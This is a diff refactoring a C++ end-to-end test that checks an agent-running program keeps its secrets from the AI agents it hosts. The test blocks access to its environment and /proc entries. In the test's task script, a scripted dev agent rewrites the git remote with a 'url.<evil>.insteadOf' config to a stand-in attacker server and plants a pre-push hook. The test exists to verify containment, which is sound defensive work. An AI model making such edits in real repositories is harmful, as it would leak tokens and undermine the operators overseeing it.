@@ -1,14 +1,13 @@
 // What an agent can reach of the program: its server's environment holds none of the program's
 // secrets, the program's own /proc entries are closed to it, and what it writes into a checkout's
 // .git neither redirects the program's git commands (with the token) nor runs with them.
-#include <signal.h>
 #include <unistd.h>
 
 #include <gtest/gtest.h>
 
 #include <sstream>
 
-#include "e2e/harness.h"
+#include "e2e/fixture.h"
 
 namespace corvantis::e2e {
 namespace {
@@ -22,26 +21,16 @@ fixtures::CmdResult ReadUnprivileged(const std::string& path) {
   return fixtures::RunCmd({"cat", path});
 }
 
-class SecretsE2E : public ::testing::Test {
+class SecretsE2E : public ProgramTest {
  protected:
-  static void SetUpTestSuite() { BecomeSubreaper(); }
   void TearDown() override {
-    if (prog) {
-      prog->Stop(SIGKILL, 5s);
-      WriteFile(tmp.Path() / "corvantis.log", prog->Output());  // kept with CORVANTIS_E2E_KEEP
-    }
-    tg.Stop();
-    git.Stop();
+    StopRuns();
     evil.Stop();
-    KillDescendants();
+    ProgramTest::TearDown();
   }
 
-  TempDir tmp;
-  fixtures::FakeTelegram tg{{.token = kBotToken}};
-  fixtures::GitHttpServer git{(tmp.Path() / "remote").string(), kGitToken};
   // Where an agent would like the program's pushes (and token) to go; it asks for nothing.
   fixtures::GitHttpServer evil{(tmp.Path() / "evil").string(), ""};
-  std::unique_ptr<Child> prog;
 };
 
 TEST_F(SecretsE2E, AgentsReachNoSecretAndCannotRedirectOrHookGit) {
@@ -54,10 +43,6 @@ TEST_F(SecretsE2E, AgentsReachNoSecretAndCannotRedirectOrHookGit) {
   const fs::path marker = tmp.Path() / "hook-ran";
   const std::string evilBase = evil.BaseURL() + "/";
 
-  const nlohmann::json propose = {{"phase", "propose"},          {"title", "Здоровье"},
-                                  {"goal", "Добавить health.txt"}, {"repos", {"svc"}},
-                                  {"why", "Мониторинг"},          {"ac", "health.txt содержит ok"},
-                                  {"chat_reply", "Предлагаю черновик"}};
   // The dev agent does its work, then sends the remote elsewhere and leaves a pre-push hook.
   const nlohmann::json dev = {
       {"edits",
@@ -68,20 +53,9 @@ TEST_F(SecretsE2E, AgentsReachNoSecretAndCannotRedirectOrHookGit) {
           {{"git", "config", "url." + evilBase + ".insteadOf", git.BaseURL() + "/"},
            {"chmod", "+x", ".git/hooks/pre-push"}}}}}},
       {"text", "Готово"}};
-  const nlohmann::json script = {
-      {"analyst", {{{"text", propose.dump()}}}},
-      {"dev", dev},
-      {"reviewer",
-       {{{"text", R"({"passed": true, "critical_issues": [], "solid_violations": [], "comments": []})"}}}},
-      {"*", {{"text", "ok"}}}};
-  WriteFile(tmp.Path() / "agent_script.json", script.dump());
+  Script(TaskScript({{"dev", dev}, {"reviewer", {{{"text", kReviewPassed}}}}}));
 
-  RunConfig rc;
-  rc.telegramURL = tg.BaseURL();
-  rc.opencodeBin = AgentServerBin();
-  rc.gitBaseURL = git.BaseURL();
-  rc.worktree = tmp.Path() / "worktree";
-  rc.db = tmp.Path() / "corvantis.db";
+  const RunConfig rc = Config();
   // The secrets come through variables: two named in the file, the git token as an override.
   std::string yaml = ConfigYAML(rc);
   for (auto [secret, ref] : {std::pair{kBotToken, "${E2E_BOT_TOKEN}"}, std::pair{kServerPassword, "$E2E_SERVE_PW"}}) {
@@ -92,28 +66,21 @@ TEST_F(SecretsE2E, AgentsReachNoSecretAndCannotRedirectOrHookGit) {
   yaml.replace(yaml.find(kGitToken), std::string(kGitToken).size(), "");
   WriteFile(tmp.Path() / "config.yaml", yaml);
 
-  base::ProcessSpec pspec{.program = CorvantisBin(),
-                          .args = {"-noui", "-config", (tmp.Path() / "config.yaml").string()},
-                          .dir = tmp.Path().string()};
+  Env runEnv = RunEnv();
+  runEnv.insert(runEnv.end(), {{"E2E_BOT_TOKEN", kBotToken},
+                               {"E2E_SERVE_PW", kServerPassword},
+                               {"GIT_TOKEN", kGitToken},
+                               {"UPDATE_TOKEN", kUpdateToken},
+                               {"E2E_PLAIN", "visible"},
+                               {"AGENT_SERVER_ENV_LOG", envLog.string()}});
+  base::ProcessSpec pspec = ProgramSpec(tmp.Path(), std::move(runEnv));
   if (::geteuid() == 0) {
     // Without capabilities, like the reader below: a reader lacking some capability of its target
     // is refused whatever the target's dumpable flag, which would prove nothing.
     pspec.args.insert(pspec.args.begin(), {"--inh-caps=-all", "--bounding-set=-all", pspec.program});
     pspec.program = "setpriv";
   }
-  pspec.unsetEnv = {"TG_TOKEN", "TG_CHAT_ID", "TG_API_URL", "OPENCODE_SERVE_URL", "OPENCODE_SERVE_PASSWORD",
-                    "GIT_BASE_URL", "CORVANTIS_DB", "UPDATE_BASE_URL"};
-  pspec.env = {{"E2E_BOT_TOKEN", kBotToken},
-               {"E2E_SERVE_PW", kServerPassword},
-               {"GIT_TOKEN", kGitToken},
-               {"UPDATE_TOKEN", kUpdateToken},
-               {"E2E_PLAIN", "visible"},
-               {"AGENT_SERVER_SCRIPT", (tmp.Path() / "agent_script.json").string()},
-               {"AGENT_SERVER_ENV_LOG", envLog.string()},
-               {"HOME", (tmp.Path() / "home").string()}};
-  prog = std::make_unique<Child>(pspec);
-  ASSERT_TRUE(prog->Started()) << prog->StartError();
-  ASSERT_TRUE(prog->WaitOutput("app: worker started", 60s)) << prog->Output();
+  ASSERT_NO_FATAL_FAILURE(Start(pspec));
   EXPECT_TRUE(prog->WaitOutput(
       "(serve наследует окружение родителя без: E2E_BOT_TOKEN, E2E_SERVE_PW, GIT_TOKEN, UPDATE_TOKEN)", 1s))
       << prog->Output();
@@ -149,13 +116,9 @@ TEST_F(SecretsE2E, AgentsReachNoSecretAndCannotRedirectOrHookGit) {
   EXPECT_NE(own.output.find("Permission denied"), std::string::npos) << own.output;
 
   // A task whose dev agent rewrites the remote address and adds a pre-push hook.
-  tg.PushMessage(kOwnerChat, "/start");
-  ASSERT_TRUE(WaitUntil([&] { return SentTexts(tg, kOwnerChat).size() >= 1; }, 20s)) << prog->Output();
-  tg.PushMessage(kOwnerChat, "Нужен health.txt в svc");
-  ASSERT_TRUE(WaitUntil([&] { return SentTexts(tg, kOwnerChat).size() >= 2; }, 60s)) << prog->Output();
-  tg.PushMessage(kOwnerChat, "создавай");
+  ASSERT_NO_FATAL_FAILURE(Approve());
   auto told = [&](const std::string& text) {
-    for (const auto& t : SentTexts(tg, kOwnerChat)) {
+    for (const auto& t : Sent()) {
       if (t == text) return true;
     }
     return false;
